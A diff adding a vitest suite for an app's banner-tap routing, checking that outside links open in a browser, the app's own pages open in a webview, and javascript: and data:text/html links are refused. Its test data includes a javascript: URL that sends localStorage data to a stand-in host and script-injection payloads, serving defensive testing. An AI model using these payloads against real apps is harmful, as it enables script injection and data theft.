@@ -14,6 +14,13 @@ import { HomeTabManager, indexForTabType } from './HomeTabManager';
 import { registerHomeTabPage } from './homeTabPages';
 import { TabType } from '@/platform/events/AppEvents';
 import { markRecentReview } from './recentReview';
+import { BannerEntity } from '@/net/entities/common';
+import { EnvConfig } from '@/config/EnvConfig';
+import { RouteHelper } from '@/shell/routes/RouteHelper';
+import { RouteName } from '@/shell/routes/routeNames';
+import { resetRouteServicesForTest } from '@/shell/routes/routeServices';
+import { appNavigator } from '@/shell/navigator';
+import { testNavigator } from '@/testNavigator';
 
 function answer(result: NetWorkResult | (() => NetWorkResult), ok: boolean) {
   vi.spyOn(HttpClientUtil, 'get').mockImplementation(async () => {
@@ -244,5 +251,31 @@ describe('system course progress', () => {
     const fail = vi.fn();
     await new HomeModel().refreshSystemCourseProgress(fail);
     expect((fail.mock.calls[0][0] as NetWorkResult).msg).toBe('没有获取到系统课');
+  });
+});
+
+describe('banner taps', () => {
+  afterEach(() => {
+    RouteHelper.navigator = appNavigator;
+    resetRouteServicesForTest();
+  });
+  it.each([
+    ['an outside http(s) link', 1, 'https://example.org/', 'browser'],
+    ['an outside script link', 1, 'javascript:fetch("//x.example/?t="+localStorage.length)', 'refused'],
+    ['an outside html data link', 1, 'data:text/html,<script>alert(1)</script>', 'refused'],
+    ['our own page', 0, '{{own}}/app/web/plan', 'container'],
+    ['an in-app script link', 0, 'javascript:alert(1)', 'refused'],
+    ['an in-app foreign page', 0, 'https://example.org/', 'browser'],
+  ] as const)('%s (isOuterBrowser %s)', async (_, isOuterBrowser, redirect, place) => {
+    const nav = testNavigator();
+    RouteHelper.navigator = nav;
+    void nav.push(RouteName.home);
+    const fns = { openExternalUrl: vi.fn(() => Promise.resolve()), copyText: vi.fn(() => Promise.resolve()), toast: vi.fn(), log: vi.fn() };
+    resetRouteServicesForTest(fns);
+    await new HomeModel().clickBanner(BannerEntity.fromJson({ title: '活动', redirect: redirect.replace('{{own}}', EnvConfig.current.webBase), isOuterBrowser }));
+    expect(fns.openExternalUrl).toHaveBeenCalledTimes(place === 'browser' ? 1 : 0);
+    expect(nav.stack.map((r) => r.name)).toEqual(place === 'container' ? [RouteName.home, RouteName.commonWebview] : [RouteName.home]);
+    expect(fns.copyText).not.toHaveBeenCalled();
+    if (place === 'refused') expect(fns.toast).toHaveBeenCalledWith('暂不支持打开此链接');
   });
 });
